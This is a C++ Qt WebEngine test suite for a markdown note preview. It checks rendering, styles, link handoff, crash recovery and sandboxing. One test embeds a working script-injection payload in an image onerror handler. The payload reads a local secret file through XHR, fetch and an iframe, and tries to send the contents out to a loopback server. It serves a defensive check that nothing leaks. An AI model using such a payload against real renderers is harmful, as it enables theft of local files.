/*
 * Tests the quick preview in two layers. The first checks the HTML that pageForText builds, as
 * plain strings: the empty frame, hard wraps, the style sheet chosen by appearance, and NULs. The
 * second drives a live view through the QuickPreviewTest fixture, which shows a 340×400 preview in
 * light appearance and records every URL handed to its opener instead of passing it to the
 * desktop. Tests load a note with load(), which waits for loadFinished, then query the page with
 * evaluate().
 */
#include "QuickPreviewController.h"

#include "CorePrefs.h"
#include "LoopbackHttpServer.h"
#include "MiniTestSupport.h"
#include "PageInput.h"
#include "platform/UserDefaults.h"
#include "platform/web/WebView.h"

#include <QLabel>

#include <QApplication>
#include <QCoreApplication>
#include <QDragEnterEvent>
#include <QFile>
#include <QMenu>
#include <QMimeData>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <gtest/gtest.h>

#include <csignal>
#include <sys/types.h>

using namespace penwick;

namespace {

// Returns the text between the '>' that closes the body tag and the first "<script" after it,
// trimmed. It expects a page that has both. For example, "<body class=a>\n<p>x</p>\n<script>"
// gives "<p>x</p>".
QString bodyOf(const QString& page)
{
    const qsizetype open = page.indexOf(QStringLiteral("<body"));
    const qsizetype start = page.indexOf(QLatin1Char('>'), open) + 1;
    return page.mid(start, page.indexOf(QStringLiteral("<script"), start) - start).trimmed();
}

// Even with no text the page keeps its html and body frame, and nothing stands in the body before
// its script.
TEST(QuickPreviewPage, AnEmptyNoteGivesThePageFrameOnly)
{
    const QString page = QuickPreviewController::pageForText(QString(), false, false);
    EXPECT_TRUE(page.contains(QStringLiteral("<html")));
    EXPECT_TRUE(page.contains(QStringLiteral("</body>")));
    EXPECT_TRUE(bodyOf(page).isEmpty()) << bodyOf(page).toStdString();
}

// The second argument is the hard-wrap setting. With it on, the single newline in "a\nb" becomes a
// br tag; with it off, the two lines join into one paragraph.
TEST(QuickPreviewPage, LineBreaksFollowTheHardWrapSetting)
{
    EXPECT_TRUE(QuickPreviewController::pageForText(QStringLiteral("a\nb"), true, false).contains(QStringLiteral("<br")));
    EXPECT_FALSE(QuickPreviewController::pageForText(QStringLiteral("a\nb"), false, false).contains(QStringLiteral("<br")));
}

// The third argument picks dark. The needles end in the closing quote, so they match the end of
// the style sheet address itself.
TEST(QuickPreviewPage, TheStyleFollowsTheAppearance)
{
    const QString dark = QuickPreviewController::pageForText(QStringLiteral("x"), false, true);
    const QString light = QuickPreviewController::pageForText(QStringLiteral("x"), false, false);
    EXPECT_TRUE(dark.contains(QStringLiteral("/mini/DarkStyle.css\"")));
    EXPECT_FALSE(dark.contains(QStringLiteral("LightStyle.css")));
    EXPECT_TRUE(light.contains(QStringLiteral("/mini/LightStyle.css\"")));
    for (const QString& page : { dark, light }) {
        // The task-list rule and the rendered paragraph appear in the page whichever style sheet
        // is chosen.
        EXPECT_TRUE(page.contains(QStringLiteral("li.task-list-item{list-style:none}")));
        EXPECT_TRUE(page.contains(QStringLiteral("<p>x</p>")));
    }
}

// The renderers stop at a NUL; the page shows U+FFFD in its place and the text after it, as
// Penwick's preview does.
TEST(QuickPreviewPage, ANulShowsAsAReplacementCharacterAndTheRestFollows)
{
    // One NUL sits between two words and one at the very end, after a heading. The heading still
    // rendering shows that the text after the first NUL was not cut off.
    const QString note = QStringLiteral("before") + QChar(0) + QStringLiteral("after\n\n# Heading\n\n") + QChar(0);
    const QString body = bodyOf(QuickPreviewController::pageForText(note, false, false));
    EXPECT_TRUE(body.contains(QStringLiteral("before") + QChar(QChar::ReplacementCharacter) + QStringLiteral("after")))
        << body.toStdString();
    EXPECT_TRUE(body.contains(QStringLiteral(">Heading</h1>"))) << body.toStdString();
    // Exactly two replacement characters, one for each NUL in the note.
    EXPECT_EQ(body.count(QChar(QChar::ReplacementCharacter)), 2) << body.toStdString();
    EXPECT_FALSE(body.contains(QChar(0)));
}

// Runs a script in the preview and waits for its answer.
QVariant evaluate(QWebEngineView* view, const QString& script)
{
    // runJavaScript answers later, through its callback. The flags are polled for up to 60
    // seconds; on a timeout the expectation fails and an invalid QVariant comes back.
    QVariant result;
    bool answered = false;
    view->page()->runJavaScript(script, [&](const QVariant& v) {
        result = v;
        answered = true;
    });
    EXPECT_TRUE(test::waitUntil([&] { return answered; }, 60000));
    return result;
}

class QuickPreviewTest : public ::testing::Test {
protected:
    // Light appearance keeps the style sheet and its colours fixed for each test unless the test
    // switches it. The opener only records, so a test can check what would have left the preview.
    void SetUp() override
    {
        test::useAppearance(false);
        preview.resize(340, 400);
        preview.setUrlOpener([this](const QUrl& url) {
            opened.append(url);
            return true;
        });
        preview.show();
    }
    // Removes the newline preference that TheSettingTurnsNewlinesIntoBreaks sets, so later tests
    // start from the default.
    void TearDown() override { platform::UserDefaults::standard().removeObject(CorePrefs::PREVIEW_RENDER_NEWLINE); }
    // Connects before calling loadText, so a load that finishes at once is not missed. Disconnects
    // afterwards, so later loads do not write to this call's locals. Returns false on a timeout or
    // a failed load.
    bool load(const QString& text)
    {
        bool finished = false;
        bool ok = false;
        auto connection = QObject::connect(preview.previewView(), &QWebEngineView::loadFinished, [&](bool success) {
            finished = true;
            ok = success;
        });
        preview.loadText(text);
        const bool done = test::waitUntil([&] { return finished; }, 60000);
        QObject::disconnect(connection);
        return done && ok;
    }

    QuickPreviewController preview;
    QList<QUrl> opened;
};

TEST_F(QuickPreviewTest, TheStyleSheetApplies)
{
    // The appearance changes before the load, so the page is built with the dark style sheet. The
    // expected colour is the body colour that sheet gives.
    test::useAppearance(true);
    ASSERT_TRUE(load(QStringLiteral("# Title\n\ntext")));
    EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("getComputedStyle(document.body).color")).toString(),
              QStringLiteral("rgb(227, 230, 234)"));
    EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("document.querySelector('h1').textContent")).toString(),
              QStringLiteral("Title"));
}

TEST_F(QuickPreviewTest, TheSettingTurnsNewlinesIntoBreaks)
{
    // Set before the load, so the page is built with hard wraps on; TearDown removes it again.
    platform::UserDefaults::standard().setValue(CorePrefs::PREVIEW_RENDER_NEWLINE, true);
    ASSERT_TRUE(load(QStringLiteral("a\nb")));
    EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("document.querySelectorAll('br').length")).toInt(), 1);
}

TEST_F(QuickPreviewTest, ALinkOpensElsewhereAndThePageStays)
{
    // Two links: the https one comes first, so both the script's click and clickInPage on "a" hit
    // it.
    ASSERT_TRUE(load(QStringLiteral("[site](https://example.invalid/page) and [mail](mailto:a@example.invalid)")));
    const QUrl before = preview.previewView()->url();
    // A script's click opens nothing; the person's own click on the link does.
    evaluate(preview.previewView(), QStringLiteral("document.querySelector('a').click(); 1"));
    // The wait ends once the opener has received anything. Every URL it got must be the https
    // link, and the view's own URL must not move, so the link is handed on rather than followed.
    ASSERT_TRUE(test::clickInPage(preview.previewView(), QStringLiteral("a")));
    ASSERT_TRUE(test::waitUntil([&] { return !opened.isEmpty(); }, 120000));
    for (const QUrl& url : std::as_const(opened))
        EXPECT_EQ(url, QUrl(QStringLiteral("https://example.invalid/page")));
    EXPECT_EQ(preview.previewView()->url(), before);
    EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("document.querySelectorAll('a').length")).toInt(), 2)
        << "the page is still there";
}

// A note whose page process is killed comes back in a new one, with the peer connection and
// recording interfaces closed before its own script runs, as in the first.
TEST_F(QuickPreviewTest, ANoteBackFromALostProcessFindsTheInterfacesClosed)
{
    // Reads the paragraph that the note's script fills in, or an empty string while it is absent.
    const QString found = QStringLiteral("document.getElementById('found') ? document.getElementById('found').textContent : ''");
    // The note's own script writes the typeof of the three interfaces. Three "undefined" words
    // mean all three were gone before that script ran.
    ASSERT_TRUE(load(QStringLiteral("# Note\n\n<p id=\"found\"></p>\n<script>document.getElementById('found').textContent = "
                                    "[typeof RTCPeerConnection, typeof webkitRTCPeerConnection, typeof MediaRecorder].join(' ');</script>\n")));
    const QString closed = QStringLiteral("undefined undefined undefined");
    EXPECT_EQ(evaluate(preview.previewView(), found).toString(), closed) << "in the first process";
    // Kills the page's renderer process outright, then waits for a new positive pid that differs
    // from the first.
    const qint64 first = preview.previewView()->page()->renderProcessPid();
    ASSERT_GT(first, 0);
    ASSERT_EQ(::kill(pid_t(first), SIGKILL), 0);
    ASSERT_TRUE(test::waitUntil([&] {
        const qint64 now = preview.previewView()->page()->renderProcessPid();
        return now > 0 && now != first;
    }, 120000));
    // The paragraph stays empty until the note has loaded again in the new process and its script
    // has run.
    ASSERT_TRUE(test::waitUntil([&] { return !evaluate(preview.previewView(), found).toString().isEmpty(); }, 120000));
    EXPECT_EQ(evaluate(preview.previewView(), found).toString(), closed) << "in the process that replaced it";
}

TEST_F(QuickPreviewTest, AHostileNoteReadsNoLocalFileAndSendsNothingOut)
{
    // A marker text in a local file stands for what must not get out. The loopback server receives
    // anything the page sends to /out.
    const QString secretFile = test::temporaryFolder() + QStringLiteral("/secret.txt");
    QFile secret(secretFile);
    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
    secret.write("NOTESECRET29");
    secret.close();
    test::LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    // In the note, %1 becomes the server's /out address and %2 the file's URL. The broken image
    // fires onerror; each of the three reads calls send with what it read or with a failure word.
    // send tries navigation, window.open and an image request, and counts each call in
    // window.tried.
    const QString out = server.url(QStringLiteral("/out")).toString();
    const QString file = QUrl::fromLocalFile(secretFile).toString();
    // Read the file by every means, and send what was read out by every means.
    const QString note = QStringLiteral(R"(# Note

<img src=x onerror="window.tried=0;
function send(t){tried++;try{location.href='%1?d='+encodeURIComponent(t)}catch(e){}
try{window.open('%1?w='+encodeURIComponent(t))}catch(e){}new Image().src='%1?i='+encodeURIComponent(t);}
var x=new XMLHttpRequest();x.onload=function(){send(x.responseText)};x.onerror=function(){send('xhr-failed')};
x.open('GET','%2');x.send();
fetch('%2').then(function(r){return r.text()}).then(send,function(){send('fetch-failed')});
var f=document.createElement('iframe');f.src='%2';
f.onload=function(){try{send(f.contentDocument.body.textContent)}catch(e){send('frame-failed')}};
document.body.appendChild(f);">
)")
                             .arg(out, file);
    ASSERT_TRUE(load(note));
    // At least two of the three reads have reported, by content or failure.
    ASSERT_TRUE(test::waitUntil([&] { return evaluate(preview.previewView(), QStringLiteral("window.tried")).toInt() >= 2; }, 120000))
        << "the note's script ran";
    // What it sent arrives, by the one way out a page has (an image) or by the opener.
    ASSERT_TRUE(test::waitUntil([&] { return opened.size() + server.requestCount(QStringLiteral("/out")) >= 2; }, 120000));
    // Neither navigation nor window.open reached the opener.
    EXPECT_TRUE(opened.isEmpty()) << opened.value(0).toString().toStdString();
    // No request that got through carries the marker from the file.
    for (const test::LoopbackHttpServer::Request& request : server.requests())
        EXPECT_FALSE(request.target.contains("NOTESECRET29")) << request.target.toStdString();
    // The heading still reads "Note", so the page was not replaced by the script's navigation.
    EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("document.querySelector('h1').textContent")).toString(), QStringLiteral("Note"))
        << "the note stays";
}

TEST_F(QuickPreviewTest, ADroppedFileChangesNothing)
{
    ASSERT_TRUE(load(QStringLiteral("kept")));
    const QString file = test::temporaryFolder() + QStringLiteral("/dropped.md");
    QFile(file).open(QIODevice::WriteOnly);
    QMimeData data;
    data.setUrls({ QUrl::fromLocalFile(file) });
    // Events go to the focus proxy when the view has one, else to the view itself, the same choice
    // as in the context-menu test.
    QWidget* target = preview.previewView()->focusProxy() ? preview.previewView()->focusProxy() : preview.previewView();
    const QPoint centre = target->rect().center();
    QDragEnterEvent enter(centre, Qt::CopyAction, &data, Qt::LeftButton, Qt::NoModifier);
    QCoreApplication::sendEvent(target, &enter);
    // Neither the enter nor the drop event is accepted; the page text and the opener stay
    // untouched.
    EXPECT_FALSE(enter.isAccepted());
    QDropEvent drop(centre, Qt::CopyAction, &data, Qt::LeftButton, Qt::NoModifier);
    QCoreApplication::sendEvent(target, &drop);
    EXPECT_FALSE(drop.isAccepted());
    EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("document.querySelector('p').textContent")).toString(),
              QStringLiteral("kept"));
    EXPECT_TRUE(opened.isEmpty());
}

TEST_F(QuickPreviewTest, APageOverTwoMegabytesLoadsToo)
{
    QString page = QuickPreviewController::pageForText(QStringLiteral("END"), false, false);
    const qsizetype body = page.indexOf(QStringLiteral("<body"));
    // Inserts a comment of 2,200,000 characters right after the body tag's '>', which takes the
    // page past two megabytes while its visible paragraph stays "END".
    page.insert(page.indexOf(QLatin1Char('>'), body) + 1, QStringLiteral("<!--") + QString(2200000, QLatin1Char('x')) + QStringLiteral("-->"));
    bool finished = false;
    bool ok = false;
    QObject::connect(preview.previewView(), &QWebEngineView::loadFinished, [&](bool success) {
        finished = true;
        ok = success;
    });
    // loadPage takes the built page as it is, bypassing loadText.
    preview.loadPage(page);
    ASSERT_TRUE(test::waitUntil([&] { return finished; }, 60000));
    ASSERT_TRUE(ok);
    EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("document.querySelector('p').textContent")).toString(),
              QStringLiteral("END"));
    // The light body colour, from the appearance SetUp chose.
    EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("getComputedStyle(document.body).color")).toString(),
              QStringLiteral("rgb(36, 41, 47)"));
}

TEST_F(QuickPreviewTest, TheContextMenuOpensTheInspectorOnThePage)
{
    ASSERT_TRUE(load(QStringLiteral("# Inspected")));
    // A right click on the page, as a person makes it.
    QWidget* surface = preview.previewView()->focusProxy() ? preview.previewView()->focusProxy() : preview.previewView();
    // A real right click at (30, 30) on the surface that receives input.
    QTest::mouseClick(surface, Qt::RightButton, Qt::NoModifier, QPoint(30, 30));
    QMenu* menu = nullptr;
    // Polls until a QMenu is the active popup, and keeps it.
    ASSERT_TRUE(test::waitUntil([&] { return (menu = qobject_cast<QMenu*>(QApplication::activePopupWidget())); }, 60000));
    // More than two entries means the engine's own entries are present besides the inspector.
    EXPECT_GT(menu->actions().size(), 2) << "the page's own entries come first";
    QAction* inspect = nullptr;
    for (QAction* action : menu->actions()) {
        if (action->text() == QStringLiteral("Inspect Element"))
            inspect = action;
    }
    ASSERT_NE(inspect, nullptr) << "the menu offers the inspector";
    inspect->trigger();
    menu->close();

    // Looks for a visible top-level window with the inspector's title; it must be a web view.
    QWebEngineView* inspector = nullptr;
    for (QWidget* window : QApplication::topLevelWidgets()) {
        if (window->windowTitle() == QStringLiteral("Inspector - Penwick Mini") && window->isVisible())
            inspector = qobject_cast<QWebEngineView*>(window);
    }
    ASSERT_NE(inspector, nullptr);
    EXPECT_EQ(preview.previewView()->page()->devToolsPage(), inspector->page()) << "it inspects this page";
    // The inspector has loaded its devtools page.
    ASSERT_TRUE(test::waitUntil([&] { return inspector->url().scheme() == QStringLiteral("devtools"); }, 120000))
        << inspector->url().toString().toStdString();
    // The previewed page is unchanged by being inspected.
    EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("document.querySelector('h1').textContent")).toString(),
              QStringLiteral("Inspected"));
}

TEST_F(QuickPreviewTest, AMenuAskedForBeforeThePagesRequestOffersTheInspectorAlone)
{
    ASSERT_TRUE(load(QStringLiteral("text")));
    // The signal is emitted directly, with no context-menu request from the page before it. The
    // menu is read at once, so it must already be open when the emit returns.
    emit preview.previewView()->customContextMenuRequested(QPoint(20, 20));
    QMenu* menu = qobject_cast<QMenu*>(QApplication::activePopupWidget());
    ASSERT_NE(menu, nullptr);
    // Only one entry, and it is the inspector.
    ASSERT_EQ(menu->actions().size(), 1);
    EXPECT_EQ(menu->actions()[0]->text(), QStringLiteral("Inspect Element"));
    menu->close();
}

} // namespace

// A note whose page holds its process before it is drawn (a script that never returns): the
// engine would go on showing the last page drawn, the previous note's. The preview says it is
// being made instead, until the page is there or the view says why it is not; here the page's
// process ends twice (killed, as a page ended for not answering is), and the view says so.
TEST_F(QuickPreviewTest, ANoteWhosePageHoldsItsProcessNeverShowsThePreviousNotesPage)
{
    // The cover is the label that preview shows while a page is being made. seen() returns
    // whatever widget sits at the preview's centre.
    auto* view = qobject_cast<platform::WebView*>(preview.previewView());
    ASSERT_NE(view, nullptr);
    QLabel* cover = preview.loadingCover();
    ASSERT_TRUE(load(QStringLiteral("# Previous note\n\nprevious")));
    EXPECT_TRUE(test::waitUntil([&] { return !cover->isVisible(); }, 60000)) << "a page that is in shows";
    const auto seen = [&] { return preview.childAt(preview.rect().center()); };
    // Once the first note has loaded, the view or one of its children is what is seen.
    EXPECT_TRUE(seen() == view || view->isAncestorOf(seen()));

    const QUrl previous = view->page()->url();
    preview.loadText(QStringLiteral("# Looping note\n\n<script>while (true) {}</script>\n"));
    // The cover shows as soon as loadText returns, before any event has been processed.
    EXPECT_EQ(seen(), cover) << "from the moment it is asked for";
    // The looping page is the view's now, and its process is busy with its script.
    ASSERT_TRUE(test::waitUntil([&] { return view->page()->url() != previous && view->page()->renderProcessPid() > 0; }, 120000));
    EXPECT_EQ(seen(), cover) << "the previous note's page stays covered";
    EXPECT_TRUE(cover->text().contains(QStringLiteral("being made"))) << cover->text().toStdString();

    // Its process ends, and again once it came back: the view says why the page is not shown.
    for (int loss = 0; loss < 2 && !view->isPageGone(); ++loss) {
        qint64 pid = 0;
        ASSERT_TRUE(test::waitUntil([&] {
            pid = view->page()->renderProcessPid();
            return pid > 0 || view->isPageGone();
        }, 120000));
        if (view->isPageGone())
            break;
        ::kill(pid_t(pid), SIGKILL);
        ASSERT_TRUE(test::waitUntil([&] { return view->isPageGone() || (view->page()->renderProcessPid() != pid); }, 120000));
        // While the page comes back in its new process, the cover still hides the previous note.
        if (!view->isPageGone())
            EXPECT_EQ(seen(), cover) << "while it comes back";
    }
    // After the losses, the view gives the page up. The cover hides and the view's
    // "pageGoneNotice" label shows instead.
    ASSERT_TRUE(test::waitUntil([&] { return view->isPageGone(); }, 120000));
    EXPECT_FALSE(cover->isVisible());
    auto* notice = view->findChild<QLabel*>(QStringLiteral("pageGoneNotice"));
    ASSERT_NE(notice, nullptr);
    EXPECT_TRUE(notice->isVisible()) << "the view says why";

    // The next note shows.
    ASSERT_TRUE(load(QStringLiteral("# Next note")));
    EXPECT_TRUE(test::waitUntil([&] { return !cover->isVisible(); }, 60000));
    EXPECT_EQ(evaluate(view, QStringLiteral("document.querySelector('h1').textContent")).toString(), QStringLiteral("Next note"));
}
